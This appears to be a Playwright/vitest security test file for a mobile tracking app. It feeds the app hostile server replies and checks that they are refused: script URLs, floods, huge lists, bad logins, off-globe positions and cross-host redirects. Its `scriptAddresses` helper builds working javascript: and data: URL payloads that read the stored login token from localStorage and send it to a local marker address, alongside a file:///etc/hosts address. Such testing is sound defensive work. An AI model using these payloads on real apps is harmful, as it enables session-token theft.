/*
 * Plants crafted replies in the simulator with its "fault" control, lets the real app receive
 * them, and gathers evidence of what it did. The evidence comes from the page and its local
 * storage, from the simulator's logs of calls and page hits, and, for redirects, from a second
 * server that records its requests. A fault that concerns the start or the login is set before the
 * phone opens, as the app may ask right away; the others are set just before the action that
 * triggers the call. `phone` opens the app with stored preferences and records dialogs, and
 * `loggedIn` builds on it to start at the tab shell.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { cameraSettled, closedAfterEach, loggedCalls, openPhone, routes, settledShot, type Sim, toasts, waitForMarkers, waitForRoutes, withSimAndBrowser } from './harness';

// A server that hands the app crafted replies: addresses that would run script in the app's
// origin or reach into the phone, addresses on other hosts, lists far beyond what was asked,
// codes that show nothing, a login without a token. The app must refuse or bound each, and
// nothing may run in its origin.

let sim: Sim;
let browser: Browser;
withSimAndBrowser((s, b) => ((sim = s), (browser = b)), { resetEach: true });

const opened = closedAfterEach();

const android = { os: 'android', manufacturer: 'Xiaomi', brand: 'Xiaomi', model: '13' };
/**
 * Compared with whole toasts, so it has to match the app's text character for character.
 */
const REFUSED = '链接地址无效，无法打开';

/** A page hit by the sim under "/__sim/h5/marker-…": proof that a crafted script ran. */
const markerUrl = (name: string) => `${sim.h5Url}/__sim/h5/marker-${name}`;

/** Addresses that would run script: each would read the stored login and report it, and alert. */
function scriptAddresses(tag: string): Record<string, string> {
  // `parent` is the window around the frame, so the script would reach for the app's own storage.
  // The request to the marker address leaves a trace in the hit log that `nothingRan` looks for,
  // even if the alert did not come up; for the tag "table" the path ends in "marker-table".
  const steal = `fetch('${markerUrl(tag)}?'+encodeURIComponent(String(parent.localStorage.getItem('CapacitorStorage.userInfoModel'))))`;
  // The closing `//` of the first address turns anything appended to it, such as a query, into a
  // script comment, so the script would stay valid. In the data address the script is
  // percent-encoded, so that its quotes and other special characters survive as part of the
  // address.
  return {
    javascript: `javascript:${steal};alert(parent.localStorage.length)//`,
    data: `data:text/html,<script>${encodeURIComponent(`${steal};parent.alert(1)`)}</script>`,
    file: 'file:///etc/hosts',
  };
}

async function h5Hits(): Promise<Array<{ path: string; query: URLSearchParams }>> {
  const hits: Array<{ path: string; query: string }> = await (await fetch(`${sim.url}/__sim/h5hits`)).json();
  // The query arrives as text. Parsed, it lets the tests ask whether "sid" is present at all and
  // compare its decoded value.
  return hits.map((h) => ({ path: h.path, query: new URLSearchParams(h.query) }));
}

/** What the test must never see: an alert, a marker request, or a frame that loaded a crafted page. */
async function nothingRan(page: Page, dialogs: string[]): Promise<void> {
  expect(dialogs).toEqual([]);
  expect((await h5Hits()).filter((h) => h.path.startsWith('/__sim/h5/marker-'))).toEqual([]);
  // Looks at the frames present at this moment. What ran in a frame that has since closed has to
  // show in the dialogs or the marker hits above.
  for (const frame of page.frames()) {
    expect(frame.url()).not.toMatch(/^(javascript|data|file):/);
  }
}

async function phone(prefs: Record<string, string>) {
  // The caller's preferences come last and so win over the defaults.
  const opened_ = await openPhone(browser, sim, { prefs: { isFirst: 'false', agreePrivacy: 'true', choiceAgreePrivacy: 'true', ...prefs }, device: android });
  opened.push(opened_.context);
  const dialogs: string[] = [];
  // A dialog blocks the page until it is answered, and with a listener in place Playwright no
  // longer dismisses it by itself. So each one is recorded and then dismissed.
  opened_.page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  return { ...opened_, dialogs };
}

async function loggedIn(account: string) {
  const login = await sim.control('login', { account, password: '123456' });
  const p = await phone({ ISLOGIN: 'true', userInfoModel: JSON.stringify(login) });
  await p.context.grantPermissions(['geolocation']);
  await p.context.setGeolocation({ latitude: 22.5405, longitude: 114.0545 });
  await waitForRoutes(p.page, ['/IndexPage']);
  // `sid` is the token in the stored login, which tests compare with the one that reaches a page's
  // address.
  return { ...p, sid: login.sid as string };
}

function node(name: string, func: string, url: string) {
  return { node_type: 'e_func', info: { name, func, implement_type: 'e_h5', h5_url: url, icon_url: '', available: true } };
}

/**
 * Puts the entries under an unfolded root folder in a reply with errcode 0, so the reply as a
 * whole counts as a success and the addresses in it are what is put to the test.
 */
function tree(...nodes: unknown[]) {
  return {
    errcode: 0,
    func_tree: { node_type: 'e_dir_unfold', info: { name: 'root', func: 'root', implement_type: 'e_app', h5_url: '', icon_url: '', available: true }, sub_funcs: nodes },
  };
}

describe('addresses from the server', () => {
  test('a crafted address table: the hint page and "前往购买" refuse script addresses, nothing runs in the app', async () => {
    const bad = scriptAddresses('table');
    // The fault names call parameters as well as the function, since GetFuncs serves more than one
    // request: here the address table, in the next test the entries of the Mine tab.
    await sim.control('fault', {
      func: 'GetFuncs',
      params: { func_dir: 'dir_url' },
      reply: tree(
        node('充值提示', 'recharge_hint_url', bad.javascript),
        node('SIM卡充值', 'sim_url', bad.javascript),
        node('平台服务续费', 'platform_url', bad.file),
        node('报警设置', 'alarm_switch_url', bad.data),
      ),
    });
    const { page, dialogs } = await loggedIn('simsolo');
    // The table is in place once this field is defined. Going on earlier would test the app
    // without the crafted addresses.
    await page.waitForFunction(() => (window as any).__app.Application.rechargeHintUrl !== undefined);
    const simDialog = page.locator('[role=dialog][data-kind="1"]');
    await simDialog.waitFor();
    // The refusal is awaited here just when the hint carries the script address. With no such
    // attribute the value is null and the branch is skipped.
    if ((await page.locator('.recharge-hint').getAttribute('data-url'))?.startsWith('javascript:')) {
      await expect.poll(() => toasts(page)).toContain(REFUSED);
    }
    await simDialog.getByRole('button', { name: '前往购买' }).click();
    await waitForRoutes(page, ['/IndexPage', 'WebViewPage']);
    await expect.poll(async () => (await toasts(page)).filter((t) => t === REFUSED).length).toBeGreaterThan(0);
    await settledShot(page, 'hostile-table-purchase');
    // Comes after the screenshot, so that a script started by the purchase page has had time to
    // show itself.
    await nothingRan(page, dialogs);
    // The purchase page never went anywhere with the token.
    expect((await h5Hits()).filter((h) => h.query.has('sid'))).toEqual([]);
  });

  test('Mine-tab entries: script and file addresses are refused, a foreign host opens without the token, the service with it', async () => {
    const bad = scriptAddresses('mine');
    // The same simulator under another host name: foreign to the app, while its hits still land in
    // the same log.
    const foreignHost = sim.h5Url.replace('127.0.0.1', 'localhost');
    const entries = tree(
      node('SIM卡充值', 'sim_url', `${sim.h5Url}/__sim/h5/sim_recharge`),
      node('脚本页', 'common_problem', bad.javascript),
      node('数据页', 'common_problem', bad.data),
      node('文件页', 'common_problem', bad.file),
      node('外站页', 'common_problem', `${foreignHost}/__sim/h5/foreign_page`),
      node('本站页', 'common_problem', `${sim.h5Url}/__sim/h5/own_page`),
    );
    await sim.control('fault', { func: 'GetFuncs', params: { func_type: 'e_profile' }, reply: entries });
    const { page, dialogs, sid } = await loggedIn('demo');
    await page.waitForFunction(() => (window as any).__app.Application.simUrl !== undefined);
    await page.getByRole('tab', { name: '系统' }).click();
    const row = (name: string) => page.locator('[data-tab="mine"] .mine-row').filter({ hasText: name });
    await row('本站页').waitFor();

    for (const name of ['脚本页', '数据页', '文件页']) {
      // Toasts pile up and the three rows raise the same text. Cutting off the first `before`
      // entries keeps the refusal of one row from passing for that of the next.
      const before = (await toasts(page)).length;
      await row(name).click();
      // The refusal comes from the page once it is up, or instead of it: either way after the push.
      await expect.poll(async () => (await toasts(page)).slice(before)).toContain(REFUSED);
      if ((await routes(page)).includes('WebViewPage')) {
        // Sends the click event straight to the button, without Playwright's checks that it is
        // visible and uncovered.
        await page.locator('[data-route="WebViewPage"]').getByRole('button', { name: '返回' }).dispatchEvent('click');
        await waitForRoutes(page, ['/IndexPage']);
      }
    }

    await row('外站页').click();
    await waitForRoutes(page, ['/IndexPage', 'WebViewPage']);
    // Until the page has been hit, `find` gives undefined and so does the whole expression. The
    // poll therefore ends with `false` when the request has arrived and carries no token, not when
    // nothing has arrived yet.
    await expect.poll(async () => (await h5Hits()).find((h) => h.path === '/__sim/h5/foreign_page')?.query.has('sid')).toBe(false);
    await page.locator('[data-route="WebViewPage"]').getByRole('button', { name: '返回' }).dispatchEvent('click');
    await waitForRoutes(page, ['/IndexPage']);

    await row('本站页').click();
    await waitForRoutes(page, ['/IndexPage', 'WebViewPage']);
    // Compares the value and not just its presence, so a wrong or stale token fails too.
    await expect.poll(async () => (await h5Hits()).find((h) => h.path === '/__sim/h5/own_page')?.query.get('sid')).toBe(sid);
    await nothingRan(page, dialogs);
  });

  test('a page that floods the app with 51 messages: a few bars at most; once it has closed only the bar on screen stays, and then goes', async () => {
    const { page } = await loggedIn('demo');
    await page.evaluate((url) => (window as any).__app.openWebPage('提示', url, ''), `${sim.h5Url}/__sim/h5/flood?toasts=51`);
    await waitForRoutes(page, ['/IndexPage', 'WebViewPage']);
    // `shown` counts every message raised, not the bars on screen, so 51 says that the whole flood
    // has come through before the queue is measured.
    await expect.poll(() => page.evaluate(() => (window as any).__app.SnackBars.shown.length)).toBe(51);
    expect(await page.evaluate(() => (window as any).__app.SnackBars.waiting().length)).toBeLessThanOrEqual(3);
    await page.locator('[data-route="WebViewPage"]').getByRole('button', { name: '返回' }).dispatchEvent('click');
    await waitForRoutes(page, ['/IndexPage']);
    // The bar on screen stays its time on the screen below; what was waiting behind it is gone.
    expect(await page.locator('.snack-bar').count()).toBeLessThanOrEqual(1);
    // An empty queue means that the messages still waiting were dropped on closing and cannot come
    // up one by one over the home map.
    expect(await page.evaluate(() => (window as any).__app.SnackBars.waiting())).toEqual([]);
    await expect.poll(() => page.locator('.snack-bar').count(), { timeout: 10_000 }).toBe(0);
    // Still 51 after the last bar has gone: closing the page raised no further message.
    expect(await page.evaluate(() => (window as any).__app.SnackBars.shown.length)).toBe(51);
  });
});

describe('oversized lists', () => {
  // Ten positions cycled through; each device its own IMEI, number and name.
  const devices = Array.from({ length: 10 }, (_, k) => ({
    imei: 860000000000000 + k * 100_000,
    simei: `15{i}${k}`,
    car_number: `设备{i}`,
    car_image: k,
    state: 'e_line_on',
    last_pos: JSON.stringify({ lat: 22540000 + k * 900, lon: 114050000 + k * 700, direction: k * 36 }),
  }));

  test('10,000 devices for a page of 200: 200 drawn, and the tabs still answer', async () => {
    // Ten templates grown to 10,000 items make 1,000 devices for each position. The templates'
    // IMEIs lie 100,000 apart, so counting up by one through 10,000 items cannot run one series
    // into the next, and duplicates do not lower the number of markers.
    await sim.control('fault', { func: 'GetRunInfo', reply: { errcode: 0, is_all: false, items: devices }, grow: { key: 'items', count: 10_000, increment: ['imei'] } });
    const { page } = await loggedIn('demo');
    // 200 is the `limit_size` the app sends with GetRunInfo, so the surplus has to be cut on the
    // app's side.
    await waitForMarkers(page, 200);
    await page.getByRole('tab', { name: '系统' }).click();
    // The short limit is the actual check: a page kept busy by the devices it did not ask for
    // would not show the tab within three seconds.
    await page.locator('[data-tab="mine"] .mine-row').first().waitFor({ timeout: 3000 });
    await page.getByRole('tab', { name: '定位' }).click();
    await settledShot(page, 'hostile-10000-devices');
    // Still 200 after the next refreshes.
    expect(await page.evaluate(() => [...(window as any).__app.home().markerMap.values()].filter((m: any) => m && !m.isRemoved).length)).toBe(200);
  });

  test('20,000 notices for 20 asked: at most 20 kept, the page stays light and answers', async () => {
    // One template for the whole list; the `{i}` placeholders and the growing `create_time` tell
    // the copies apart.
    const infos = [{ id: '{i}', title: '通知{i}', content: '内容{i}', is_show: true, is_read: false, create_time: 1_700_000_000 }];
    await sim.control('fault', { func: 'QueryMessage', reply: { errcode: 0, infos, total: 20_000 }, grow: { key: 'infos', count: 20_000, increment: ['create_time'] } });
    const { page } = await loggedIn('demo');
    // An empty list would also satisfy the upper bound below, so wait until some notices have been
    // taken in.
    await page.waitForFunction(() => (window as any).__app.home()?.unreadMessageModel?.infos?.length > 0, undefined, { timeout: 15_000 });
    expect(await page.evaluate(() => (window as any).__app.home().unreadMessageModel.infos.length)).toBeLessThanOrEqual(20);
    // Even at a single element for each notice, 20,000 of them would go far past this bound.
    expect(await page.evaluate(() => document.getElementsByTagName('*').length)).toBeLessThan(5000);
    await page.getByRole('tab', { name: '系统' }).click();
    await page.locator('[data-tab="mine"] .mine-row').first().waitFor({ timeout: 3000 });
  });
});

describe('replies that end a wait or a login', () => {
  test('"too frequent" on SendModeCode leaves the code button usable', async () => {
    const { page } = await phone({});
    await waitForRoutes(page, ['/LoginPage']);
    await page.getByRole('button', { name: '注册账号' }).click();
    const register = page.locator('[data-route="RegisterPage"]');
    const codeButton = register.locator('.sms-code-button');
    await register.getByLabel('手机号').fill('13800138000');
    // `times: 1` limits the refusal to the first request, so the second tap below gets the
    // simulator's ordinary answer.
    await sim.control('fault', { func: 'SendModeCode', errcode: 0x1004001d, error_message: '请求过于频繁', times: 1 });
    await codeButton.click();
    // The button has this same label before the tap, so the label is judged after the call has
    // been logged. Otherwise the next line could pass before anything had happened.
    await expect.poll(async () => (await loggedCalls(sim, 'SendModeCode')).length).toBe(1);
    await expect.poll(() => codeButton.textContent()).toBe('获取验证码');
    // Only logged: no message for it.
    expect(await toasts(page)).not.toContain('请求过于频繁');
    await codeButton.click();
    await page.getByText('获取验证码成功').waitFor();
    expect((await loggedCalls(sim, 'SendModeCode')).length).toBe(2);
  });

  // Each reply looks like a successful login but for one point. The third even has a token, but
  // its errcode is the text "0" and not the number 0, so a loose comparison would take it for a
  // success.
  test.each([
    ['no sid', { errcode: 0, flag: ['e_account_login'], familys: [] }],
    ['a null sid', { errcode: 0, sid: null, flag: ['e_account_login'], familys: [] }],
    ['a text "0" errcode', { errcode: '0', sid: 'abc', flag: ['e_account_login'], familys: [] }],
  ])('a Login reply with %s does not log in', async (_, reply) => {
    await sim.control('fault', { func: 'Login', reply });
    const { page } = await phone({});
    await waitForRoutes(page, ['/LoginPage']);
    await page.getByLabel('账号', { exact: true }).fill('demo');
    await page.getByLabel('密码', { exact: true }).fill('123456');
    // Counts the matching toasts, so that the second refusal can be told from the first, which is
    // still in the list.
    const refused = async () => (await toasts(page)).filter((t) => t === '服务器数据异常，请稍后重试').length;
    await page.getByRole('button', { name: '登 录' }).click();
    await expect.poll(refused).toBe(1);
    // A second try is answered on the same screen: the first reply was done with, and led nowhere.
    await page.getByRole('button', { name: '登 录' }).click();
    await expect.poll(refused).toBe(2);
    expect(await loggedCalls(sim, 'Login')).toHaveLength(2);
    expect(await routes(page)).toEqual(['/LoginPage']);
    // A key that was not written reads as null, which passes here as well.
    expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage.ISLOGIN'))).not.toBe('true');
    // Stricter than a check for an empty value: had the null of the second case been stored,
    // `evaluate` would return null and this would fail.
    expect(await page.evaluate(() => (window as any).__app.Application.getLoginModel().sid)).toBeUndefined();
  });
});

describe('positions off the globe', () => {
  // Two of the demo devices where the service has them, and five that no map can show.
  const real = [
    { imei: 868120300010003, simei: '1400010003', car_number: '电动车小蓝', lat: 22.5348, lon: 114.0662 },
    { imei: 868120300010004, simei: '1400010004', car_number: '爷爷', lat: 22.5279, lon: 114.0453 },
  ];
  // Latitude and longitude in millionths of a degree: 95e6 is 95°, past the pole at 90°, and 200e6
  // is 200°, past the limit of 180°. The second and fourth pairs have a valid latitude, so the
  // longitude must be judged for itself. The huge values are still finite numbers, so a check for
  // NaN or Infinity alone would let them through.
  const offGlobe: Array<[number, number]> = [
    [95e6, 114e6],
    [22.5e6, 200e6],
    [-91e6, -181e6],
    [22.5e6, 1e24],
    [1e300, 1e300],
  ];
  // The position is JSON text inside the JSON reply. A value like 1e24 is written as 1e+24 and
  // read back as the same number, so it reaches the app unclipped.
  const entry = (d: { imei: number; simei: string; car_number: string }, lat: number, lon: number) => ({
    ...d,
    car_image: 2,
    state: 'e_line_sleep',
    last_pos: JSON.stringify({ lat, lon, direction: 90, type: 'e_gps' }),
  });
  // Seven entries, two real and five off the globe. The real ones are converted to millionths, so
  // 22.5348° becomes 22534800.
  const items = [
    ...real.map((d) => entry(d, Math.round(d.lat * 1e6), Math.round(d.lon * 1e6))),
    ...offGlobe.map(([lat, lon], k) => entry({ imei: 868129990000001 + k, simei: `19900000${k}`, car_number: `越界${k}` }, lat, lon)),
  ];

  test('only the real devices are drawn, the camera frames them, and the map keeps answering taps', async () => {
    await sim.control('fault', { func: 'GetRunInfo', reply: { errcode: 0, is_all: true, items } });
    const { page } = await loggedIn('demo');
    await waitForMarkers(page, real.length);
    await cameraSettled(page);
    const shown = await page.evaluate(() => {
      const home = (window as any).__app.home();
      const markers = [...home.markerMap.entries()].filter(([, m]: any) => m && !m.isRemoved);
      return { keys: markers.map(([k]: any) => k).sort(), zoom: home.amapController.native.leaflet.getZoom(), listed: home.runInfo.allItems.length };
    });
    expect(shown.keys).toEqual(real.map((d) => String(d.imei)).sort());
    // All seven stay in the app's list; the five are left out when markers are drawn, not when the
    // reply is read.
    expect(shown.listed).toBe(items.length);
    // The two devices lie a few kilometres apart: the fit shows the city, not the whole world.
    expect(shown.zoom).toBeGreaterThanOrEqual(11);
    // A finger on the first device's icon, which stands just above its point.
    await page.waitForFunction(() => !document.getAnimations().some((a) => a.playState === 'running' && a.effect?.getTiming().iterations !== Infinity));
    // Leaflet gives the point relative to the map container, while the mouse works in page
    // coordinates, so the container's own offset is added. The 10 pixels taken off `y` move the
    // click up from the point onto the icon.
    const at = await page.evaluate(([la, lo]) => {
      const map = (window as any).__app.home().amapController.native.leaflet;
      const p = map.latLngToContainerPoint([la, lo]);
      const box = map.getContainer().getBoundingClientRect();
      return { x: box.x + p.x, y: box.y + p.y - 10 };
    }, [real[0].lat, real[0].lon]);
    await page.mouse.click(at.x, at.y);
    await expect.poll(() => page.evaluate(() => document.querySelector('.nm-bubble')?.textContent ?? ''), { timeout: 10_000 }).toContain('电动车小蓝');
    await expect.poll(async () => (await loggedCalls(sim, 'GetDetail')).map((c) => c.params.simei), { timeout: 10_000 }).toContain(real[0].simei);
    await expect.poll(() => page.evaluate(() => document.querySelector('.nm-bubble-address')?.textContent ?? ''), { timeout: 10_000 }).toMatch(/^地址：/);
    // Refreshes of the same reply keep the map as it is.
    const sent = (await loggedCalls(sim, 'GetRunInfo')).length;
    await expect.poll(async () => (await loggedCalls(sim, 'GetRunInfo')).length, { timeout: 15_000 }).toBeGreaterThan(sent);
    await waitForMarkers(page, real.length);
    await settledShot(page, 'hostile-off-globe');
  });

  test('a search result off the globe says "无定位数据" and is not handed to the map', async () => {
    const { page } = await loggedIn('demo');
    // The ordinary devices are loaded first, so the bad position can come in by way of the search
    // alone.
    await waitForMarkers(page, 5);
    await sim.control('fault', {
      func: 'GetDeviceList',
      reply: { errcode: 0, items: [{ ...entry({ imei: 868120300010003, simei: '1400010003', car_number: '电动车小蓝' }, 22.5e6, 1e24), start_dev_time: 1, state_begin_time: 1 }], total: 1 },
    });
    await page.locator('header [data-part="right"] .widget-tap').first().click();
    await waitForRoutes(page, ['/IndexPage', 'DeviceGroupListPage']);
    await page.getByRole('button', { name: '查找设备/在地图上点击设备' }).click();
    await waitForRoutes(page, ['/IndexPage', 'DeviceGroupListPage', 'TopSearchPage']);
    await page.getByLabel('请输入设备号后5位或设备名称').fill('小蓝');
    await page.getByLabel('请输入设备号后5位或设备名称').press('Enter');
    await page.getByText('电动车小蓝').click();
    await expect.poll(() => toasts(page), { timeout: 10_000 }).toContain('无定位数据');
    // The search page is still on top: the result was refused in place, without going back to the
    // map.
    expect(await routes(page)).toEqual(['/IndexPage', 'DeviceGroupListPage', 'TopSearchPage']);
    // Remains 0 instead of taking the device's IMEI, so the home map did not select the result
    // either.
    expect(await page.evaluate(() => (window as any).__app.home().selectedImei)).toBe(0);
  });
});

describe('redirects', () => {
  // A host of the test's own, which records whatever reaches it and answers as a permissive
  // service would: were a redirect followed, the login would land here and be believed.
  let foreign: Server;
  let foreignUrl: string;
  const reached: string[] = [];
  beforeAll(async () => {
    foreign = createServer((req, res) => {
      let body = '';
      req.on('data', (chunk) => (body += chunk));
      req.on('end', () => {
        // Recorded whatever the method, so a browser's preflight request counts as contact too,
        // even if no login followed it. The body is included, so forwarded credentials would be
        // visible in a failing test.
        reached.push(`${req.method} ${req.url} ${body}`);
        res.writeHead(200, {
          'Access-Control-Allow-Origin': '*',
          'Access-Control-Allow-Headers': 'Content-Type',
          'Access-Control-Allow-Methods': 'POST, GET',
          'Content-Type': 'application/json',
        });
        // A preflight gets an empty body. Other requests get a complete login, so an app that
        // followed the redirect would end up logged in and fail the later checks.
        res.end(req.method === 'OPTIONS' ? '' : JSON.stringify({ errcode: 0, sid: 'foreign-token', flag: ['e_account_login'], familys: [{ sid: 'f1' }] }));
      });
    });
    // Port 0 lets the system choose a free port. It is known once the server listens, so the
    // address is put together after this wait.
    await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
    // Another host name for the same machine: the redirect leaves the service's host.
    foreignUrl = `http://localhost:${(foreign.address() as AddressInfo).port}`;
  });
  // `close` calls back when the remaining connections have ended; the wrapper drops the error it
  // may pass.
  afterAll(() => new Promise<void>((resolve) => foreign.close(() => resolve())));

  // The two codes differ in what a browser would send on: 307 repeats the POST with its body,
  // which holds the password, while 302 turns it into a GET without one, which would still fetch
  // the foreign login.
  test.each([307, 302])('a Login answered with a %i to another host sends that host nothing and logs nobody in', async (status) => {
    // Both cases share the server, so the record of the one before is emptied. The array is
    // cleared in place because the request handler holds on to it.
    reached.length = 0;
    await sim.control('fault', { func: 'Login', redirect: { status, location: `${foreignUrl}/mapi` } });
    const { page } = await phone({});
    await waitForRoutes(page, ['/LoginPage']);
    await page.getByLabel('账号', { exact: true }).fill('demo');
    await page.getByLabel('密码', { exact: true }).fill('123456');
    await page.getByRole('button', { name: '登 录' }).click();
    await expect.poll(() => toasts(page), { timeout: 10_000 }).toContain('服务器数据异常，请稍后重试');
    // Exactly one request: the redirect is treated as a failed login and not tried again.
    expect(await loggedCalls(sim, 'Login')).toHaveLength(1);
    // The other host is asked after the page has settled, so that a late request would show.
    await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => r(null))));
    // Shows that the other server is up and answering, so an empty record means no contact and not
    // a dead server. The probe's own entry is filtered out below.
    const probe = await fetch(`${foreignUrl}/probe`);
    expect(probe.status).toBe(200);
    expect(reached.filter((r) => !r.startsWith('GET /probe'))).toEqual([]);
    expect(await routes(page)).toEqual(['/LoginPage']);
    expect(await page.evaluate(() => (window as any).__app.Application.getLoginModel().sid)).toBeUndefined();
    expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage.ISLOGIN'))).not.toBe('true');
  });
});

